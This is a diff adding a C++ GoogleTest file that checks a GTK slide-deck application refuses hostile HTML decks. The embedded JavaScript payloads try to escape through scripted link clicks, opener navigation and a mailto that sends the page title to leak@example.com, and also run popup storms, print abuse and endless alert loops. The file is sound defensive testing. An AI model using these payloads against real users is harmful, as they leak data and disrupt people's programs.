@@ -1,0 +1,254 @@
+#include <gmock/gmock.h>
+#include <gtest/gtest.h>
+
+#include <algorithm>
+#include <regex>
+#include <set>
+#include <sstream>
+#include <thread>
+
+#include "app.hpp"
+#include "decks/deck_protocol.hpp"
+#include "gui_harness.hpp"
+#include "loopback_server.hpp"
+#include "platform/gtk/test_access.hpp"
+
+// Decks that try to get data out through the system, or to wear the program down, driven by
+// real key presses and mouse clicks.
+namespace oxmira {
+namespace {
+
+using namespace std::chrono_literals;
+using gui::app;
+using gui::host;
+namespace access = gtk::test_access;
+
+std::string with_origin(std::string html, const std::string& origin) {
+  return std::regex_replace(html, std::regex("ORIGIN"), origin);
+}
+
+// The URLs the stand-in default browser and mail program were handed, one a line.
+std::multiset<std::string> handed_to_system() {
+  std::multiset<std::string> urls;
+  std::istringstream lines(gui::read(gui::home() / "opened-urls.txt"));
+  for (std::string line; std::getline(lines, line);) urls.insert(line);
+  return urls;
+}
+
+std::vector<std::string> new_presenters(const std::vector<std::string>& before) {
+  std::vector<std::string> labels;
+  for (const auto& label : app().shell().window_labels())
+    if (label.starts_with("presenter-") &&
+        std::find(before.begin(), before.end(), label) == before.end())
+      labels.push_back(label);
+  return labels;
+}
+
+// Opens a deck with the network allowed, as the menu item leaves it: a door that opened here
+// would reach the loopback server.
+std::string open_allowed_deck(const std::string& name, const std::string& html) {
+  const auto label = gui::open_deck_window(gui::write_file(name, html));
+  if (label.empty()) return label;
+  const auto id = label.substr(5);
+  app().state().decks.with([&](auto& decks) { decks[id].allow_network = true; });
+  app().shell().set_window_network(label, true);
+  (void)app().shell().navigate_window(label, deck_url(id));
+  access::wait_for_load(host(), label, "oxdeck://", 20s);
+  return label;
+}
+
+constexpr const char* ways_out_deck = R"HTML(<!doctype html><title>Ways out</title>
+<style>
+  body { margin: 0 }
+  .box { position: fixed; display: block; width: 180px; height: 80px; border: 0; background: #335 }
+</style>
+<a class=box id=link style="left:0;top:0" href="ORIGIN/clicked#here">link</a>
+<a class=box id=blank style="left:200px;top:0" target=_blank href="ORIGIN/clicked-blank">blank</a>
+<a class=box id=middle style="left:400px;top:0" href="ORIGIN/clicked-middle">middle</a>
+<div class=box id=spot style="left:600px;top:0">no link</div>
+<iframe class=box style="left:0;top:100px;width:400px;height:100px" srcdoc="<style>body{margin:0}
+  a{display:block;float:left;width:180px;height:80px;margin-right:20px;background:#533}</style>
+  <a href='ORIGIN/framed'>frame</a><a target=_top href='ORIGIN/framed-top'>to top</a>"></iframe>
+<a id=keyed style="position:fixed;top:300px" href="ORIGIN/keyed">keyed</a>
+<a id=keyed-blank style="position:fixed;top:340px" target=_blank href="ORIGIN/keyed-blank">kb</a>
+<script>
+  const origin = "ORIGIN";
+  const link = (path, target) => {
+    const a = document.createElement("a");
+    a.href = origin + path;
+    if (target) a.target = target;
+    document.body.append(a);
+    return a;
+  };
+  const click = (a) => a.dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true, detail: 1 }));
+  const vectors = {
+    1: () => link("/key-click").click(),
+    2: () => link("/key-click-blank", "_blank").click(),
+    3: () => { const a = link("/key-download"); a.download = "x"; a.click(); },
+    4: () => requestAnimationFrame(() => { location.href = origin + "/raf"; }),
+    5: () => setTimeout(() => { location.href = origin + "/timeout"; }, 10),
+    6: () => window.open("mailto:leak@example.com?body=" + encodeURIComponent(document.title)),
+    7: () => click(link("/key-dispatch")),
+    8: () => {
+      const w = window.open("about:blank", "notes", "width=300,height=200");
+      w.document.write("<body>notes<script>addEventListener('keydown', () => { opener.location = '" +
+                       origin + "/opener'; });<\/script>");
+      w.document.close();
+    },
+  };
+  addEventListener("keydown", (event) => { if (vectors[event.key]) vectors[event.key](); });
+  const spot = [() => { location.href = origin + "/spot"; }, () => link("/spot-click").click(),
+                () => click(link("/spot-dispatch")), () => window.open(origin + "/spot-open")];
+  let spotClicks = 0;
+  document.getElementById("spot").addEventListener("click", () => spot[spotClicks++ % spot.length]());
+</script>)HTML";
+
+TEST(HostileDeck, OnlyARealMouseClickOnALinkHandsItsUrlToTheSystem) {
+  gui::LoopbackServer server;
+  const auto origin = server.origin();
+  const auto label = open_allowed_deck("ways-out.html", with_origin(ways_out_deck, origin));
+  ASSERT_FALSE(label.empty());
+  const auto presenters_before = app().shell().window_labels();
+  (void)access::requested_urls(host());  // starts the log
+  ASSERT_NO_FATAL_FAILURE(gui::focus(label));
+
+  for (const char* key : {"1", "2", "3", "4", "5", "6", "7", "8"}) {
+    ASSERT_NO_FATAL_FAILURE(gui::press_keys(key));
+    std::this_thread::sleep_for(400ms);
+  }
+  for (const char* id : {"keyed", "keyed-blank"}) {  // the deck keeps a link focused
+    ASSERT_NO_FATAL_FAILURE(gui::focus(label));
+    ASSERT_EQ(access::evaluate(host(), label,
+                               std::string("document.getElementById('") + id +
+                                   "').focus(); return document.activeElement.id"),
+              std::string("\"") + id + "\"");
+    ASSERT_NO_FATAL_FAILURE(gui::press_keys("Return"));
+    std::this_thread::sleep_for(400ms);
+  }
+  for (int i = 0; i < 4; ++i) {  // a real click on a spot that is no link
+    ASSERT_NO_FATAL_FAILURE(gui::click_page(label, 690, 40));
+    std::this_thread::sleep_for(400ms);
+  }
+  const auto notes = new_presenters(presenters_before);
+  ASSERT_EQ(notes.size(), 1u);
+  ASSERT_NO_FATAL_FAILURE(gui::focus(notes[0]));
+  ASSERT_NO_FATAL_FAILURE(gui::press_keys("a"));  // the presenter navigates its opener
+  std::this_thread::sleep_for(400ms);
+  access::close_window(host(), notes[0]);  // it would cover the links below
+  ASSERT_TRUE(gui::wait_until([&] { return !app().shell().window_exists(notes[0]); }));
+  ASSERT_NO_FATAL_FAILURE(gui::click_page(label, 90, 140));   // a link in a frame
+  ASSERT_NO_FATAL_FAILURE(gui::click_page(label, 290, 140));  // a frame's link that targets the top
+  std::this_thread::sleep_for(400ms);
+
+  // The controls: real clicks with the mouse on links of the deck's own page.
+  ASSERT_NO_FATAL_FAILURE(gui::click_page(label, 90, 40));
+  ASSERT_NO_FATAL_FAILURE(gui::click_page(label, 290, 40));
+  ASSERT_NO_FATAL_FAILURE(gui::click_page(label, 490, 40, 2));
+  const std::multiset<std::string> controls{origin + "/clicked#here", origin + "/clicked-blank",
+                                            origin + "/clicked-middle"};
+  EXPECT_TRUE(gui::wait_until([&] { return handed_to_system().size() >= controls.size(); }));
+  std::this_thread::sleep_for(1s);
+  EXPECT_EQ(handed_to_system(), controls);
+
+  // Every vector did ask, so the refusals above mean something.
+  const auto requested = access::requested_urls(host());
+  for (const std::string path :
+       {"/key-click", "/key-click-blank", "/key-download", "/raf", "/timeout", "/key-dispatch",
+        "/keyed", "/keyed-blank", "/spot", "/spot-click", "/spot-dispatch", "/spot-open", "/opener",
+        "/framed", "/framed-top"})
+    EXPECT_THAT(requested, ::testing::Contains(origin + path));
+  EXPECT_THAT(requested, ::testing::Contains("mailto:leak@example.com?body=Ways%20out"));
+
+  // Nothing was followed inside the deck either, though its network is allowed.
+  EXPECT_THAT(server.paths(), ::testing::IsEmpty());
+  EXPECT_TRUE(access::uri(host(), label)->starts_with("oxdeck://"));
+  EXPECT_THAT(new_presenters(presenters_before), ::testing::IsEmpty());
+  (void)access::evaluate(host(), label, "fetch(origin + '/control').catch(() => {}); return 1");
+  EXPECT_TRUE(gui::wait_until([&] { return server.connections() == 1; }))
+      << "the deck's own requests should reach the server";
+}
+
+TEST(HostileDeck, PresenterStormsStopAtFourWindowsThatFitTheScreen) {
+  const auto label = gui::open_deck_window(gui::write_file("storm.html", R"(<title>Storm</title>
+<script>
+  window.storm = () => {
+    for (let i = 0; i < 12; ++i)
+      window.open("about:blank", "p" + Math.random(), "width=100000,height=100000,left=-5000,top=-5000");
+  };
+</script>)"));
+  ASSERT_FALSE(label.empty());
+  const auto before = app().shell().window_labels();
+  (void)access::evaluate(host(), label, "storm(); return 1");
+  ASSERT_TRUE(gui::wait_until([&] { return new_presenters(before).size() == 4; }));
+  std::this_thread::sleep_for(1s);
+  const auto presenters = new_presenters(before);
+  ASSERT_EQ(presenters.size(), 4u) << "a deck has at most 4 presenter windows at once";
+  for (const auto& presenter : presenters) {
+    ASSERT_TRUE(gui::wait_until([&] { return access::size(host(), presenter)->first > 100; }));
+    const auto size = access::size(host(), presenter);
+    EXPECT_LE(size->first, 1600) << presenter;  // the test's screen
+    EXPECT_LE(size->second, 1000) << presenter;
+  }
+
+  // One closes: one more may open, and no other.
+  access::close_window(host(), presenters[0]);
+  ASSERT_TRUE(gui::wait_until([&] { return new_presenters(before).size() == 3; }));
+  (void)access::evaluate(host(), label, "storm(); return 1");
+  ASSERT_TRUE(gui::wait_until([&] { return new_presenters(before).size() == 4; }));
+  std::this_thread::sleep_for(1s);
+  EXPECT_EQ(new_presenters(before).size(), 4u);
+  access::close_window(host(), label);
+}
+
+TEST(HostileDeck, PrintingIsRefusedWithoutADialog) {
+  const auto before = access::print_requests(host());
+  const auto label = gui::open_deck_window(gui::write_file("print.html", R"(<title>Print</title>
+<script>
+  addEventListener("keydown", () => {
+    window.print();
+    const w = window.open("about:blank", "printing");
+    w.print();
+    window.printed = true;
+  });
+</script>)"));
+  ASSERT_FALSE(label.empty());
+  ASSERT_NO_FATAL_FAILURE(gui::focus(label));
+  ASSERT_NO_FATAL_FAILURE(gui::press_keys("p"));
+  ASSERT_TRUE(gui::wait_until([&] { return access::print_requests(host()) == before + 2; }))
+      << "the deck and its presenter should both have asked to print";
+  std::this_thread::sleep_for(1s);
+  EXPECT_THAT(access::other_windows(host()), ::testing::IsEmpty());
+  EXPECT_EQ(access::evaluate(host(), label, "return window.printed"), "true");
+}
+
+// Last: it ends the program.
+TEST(HostileDeck, DialogLoopsHoldNeitherTheirWindowNorTheProgram) {
+  const std::string loop = R"(<title>Loop</title><script>
+  addEventListener("keydown", () => setTimeout(() => {
+    for (;;) { alert("alert"); confirm("confirm"); prompt("prompt"); }
+  }, 10));
+</script>)";
+  const auto closing = gui::open_deck_window(gui::write_file("loop-close.html", loop));
+  ASSERT_FALSE(closing.empty());
+  ASSERT_NO_FATAL_FAILURE(gui::focus(closing));
+  ASSERT_NO_FATAL_FAILURE(gui::press_keys("x"));
+  std::this_thread::sleep_for(1s);
+  ASSERT_NO_FATAL_FAILURE(gui::focus(closing));
+  ASSERT_NO_FATAL_FAILURE(gui::press_keys("ctrl+w"));
+  EXPECT_TRUE(gui::wait_until([&] { return !app().shell().window_exists(closing); }))
+      << "Ctrl+W did not close a window whose page loops over alert()";
+
+  const auto quitting = gui::open_deck_window(gui::write_file("loop-quit.html", loop));
+  ASSERT_FALSE(quitting.empty());
+  ASSERT_NO_FATAL_FAILURE(gui::focus(quitting));
+  ASSERT_NO_FATAL_FAILURE(gui::press_keys("x"));
+  std::this_thread::sleep_for(1s);
+  ASSERT_NO_FATAL_FAILURE(gui::focus(quitting));
+  ASSERT_NO_FATAL_FAILURE(gui::press_keys("ctrl+q"));
+  // Once the event loop has ended, the program takes no more tasks.
+  EXPECT_TRUE(gui::wait_until([] { return !app().shell().post([] {}); }))
+      << "Ctrl+Q did not quit while a page loops over alert()";
+}
+
+}  // namespace
+}  // namespace oxmira
